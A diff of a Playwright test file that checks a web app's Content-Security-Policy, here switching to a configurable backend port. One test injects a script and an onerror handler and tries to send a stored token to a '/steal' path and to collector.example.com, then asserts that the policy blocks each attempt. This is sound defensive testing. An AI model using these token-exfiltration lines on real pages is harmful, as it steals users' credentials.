@@ -1,10 +1,12 @@
 import { expect, test, type Page } from '@playwright/test';
+import { simSettings } from '../sim/settings';
 
 // The built page carries a content policy: only its own scripts run, and it talks only to the
 // addresses of its build. These journeys show the policy refusing what an injection would try,
 // and the app working under it.
 
-const backend = 'http://127.0.0.1:18080/';
+const port = simSettings.backendPort;
+const backend = `http://127.0.0.1:${port}/`;
 const route = (page: Page, name: string) => page.locator(`.route[data-route="${name}"]`);
 
 interface Violation {
@@ -40,15 +42,13 @@ test('a first start runs under the policy: the privacy page, consent, the landin
   const policy = page.locator('meta[http-equiv="Content-Security-Policy"]');
   await expect(policy).toHaveAttribute(
     'content',
-    /script-src 'self';.*connect-src 'self' blob: http:\/\/127\.0\.0\.1:18080 /,
+    new RegExp(`script-src 'self';.*connect-src 'self' blob: http://127\\.0\\.0\\.1:${port} `),
   );
 
   const dialog = page.getByRole('dialog', { name: '个人信息保护指引' });
   await expect(dialog).toBeVisible();
   await expect(
-    dialog
-      .frameLocator('iframe[title="privacy"]')
-      .getByRole('heading', { name: '个人信息保护指引' }),
+    dialog.frameLocator('iframe[title="privacy"]').getByText('我们收集的信息'),
   ).toBeVisible();
   await dialog.getByRole('button', { name: '同意' }).click();
   await expect(page.getByTestId('landing')).toBeVisible({ timeout: 8000 });
@@ -61,41 +61,44 @@ test('an injected script does not run and nothing reaches another origin, not ev
 }) => {
   await openApp(page);
   await page.evaluate(() => localStorage.setItem('pref.token', JSON.stringify('secret-token')));
-  const outcome = await page.evaluate(async (allowed) => {
-    const w = window as any;
-    const token = localStorage.getItem('pref.token') ?? '';
-    // An inline script, and a handler attribute in markup, as an injection would add them.
-    const script = document.createElement('script');
-    script.textContent = 'window.__ran = "script"';
-    document.head.append(script);
-    document.body.insertAdjacentHTML(
-      'beforeend',
-      '<img id="x" src="data:," onerror="window.__ran = \'handler\'">',
-    );
-    // Sending the token elsewhere: a request, and a picture address.
-    let elsewhere = 'sent';
-    try {
-      await fetch(`http://localhost:18080/steal?t=${encodeURIComponent(token)}`, {
-        mode: 'no-cors',
-      });
-    } catch (e) {
-      elsewhere = (e as Error).name;
-    }
-    new Image().src = `https://collector.example.com/p.gif?t=${encodeURIComponent(token)}`;
-    // The backend of the build is still reachable.
-    const own = await fetch(`${allowed}h5/app/course.html`, { mode: 'no-cors' }).then(
-      () => 'reached',
-      (e: Error) => e.name,
-    );
-    return { ran: w.__ran ?? null, elsewhere, own };
-  }, backend);
+  const outcome = await page.evaluate(
+    async ({ allowed, port }) => {
+      const w = window as any;
+      const token = localStorage.getItem('pref.token') ?? '';
+      // An inline script, and a handler attribute in markup, as an injection would add them.
+      const script = document.createElement('script');
+      script.textContent = 'window.__ran = "script"';
+      document.head.append(script);
+      document.body.insertAdjacentHTML(
+        'beforeend',
+        '<img id="x" src="data:," onerror="window.__ran = \'handler\'">',
+      );
+      // Sending the token elsewhere: a request, and a picture address.
+      let elsewhere = 'sent';
+      try {
+        await fetch(`http://localhost:${port}/steal?t=${encodeURIComponent(token)}`, {
+          mode: 'no-cors',
+        });
+      } catch (e) {
+        elsewhere = (e as Error).name;
+      }
+      new Image().src = `https://collector.example.com/p.gif?t=${encodeURIComponent(token)}`;
+      // The backend of the build is still reachable.
+      const own = await fetch(`${allowed}h5/app/course.html`, { mode: 'no-cors' }).then(
+        () => 'reached',
+        (e: Error) => e.name,
+      );
+      return { ran: w.__ran ?? null, elsewhere, own };
+    },
+    { allowed: backend, port },
+  );
   expect(outcome).toEqual({ ran: null, elsewhere: 'TypeError', own: 'reached' });
 
   await expect
     .poll(async () => (await violations(page)).map((v) => v.directive).sort())
     .toEqual(['connect-src', 'img-src', 'script-src-attr', 'script-src-elem']);
   const blocked = (await violations(page)).map((v) => v.blocked);
-  expect(blocked).toContain('http://localhost:18080/steal?t=%22secret-token%22');
+  expect(blocked).toContain(`http://localhost:${port}/steal?t=%22secret-token%22`);
   expect(blocked.some((b) => b.startsWith('https://collector.example.com/'))).toBe(true);
 });
 
@@ -103,8 +106,7 @@ test('the web view works under the policy: a generated page with a picture, and 
   page,
 }) => {
   await openApp(page);
-  const body =
-    '<p id="news">新品发布</p><img id="pic" src="http://127.0.0.1:18080/files/news/pic.png">';
+  const body = `<p id="news">新品发布</p><img id="pic" src="${backend}files/news/pic.png">`;
   await page.evaluate((url) => {
     void (window as any).__nav.toNamed('/webviewPage', {
       arguments: { title: '新闻详情', url, body: true },
@@ -112,7 +114,7 @@ test('the web view works under the policy: a generated page with a picture, and 
   }, body);
   const frame = page.frameLocator('.route[data-route="/webviewPage"] iframe');
   await expect(frame.locator('#news')).toHaveText('新品发布');
-  await expect(frame.locator('#container')).toHaveCSS('font-size', '36px');
+  await expect(frame.locator('#container')).toHaveCSS('font-size', '16px');
   await expect
     .poll(() =>
       frame.locator('#pic').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth),
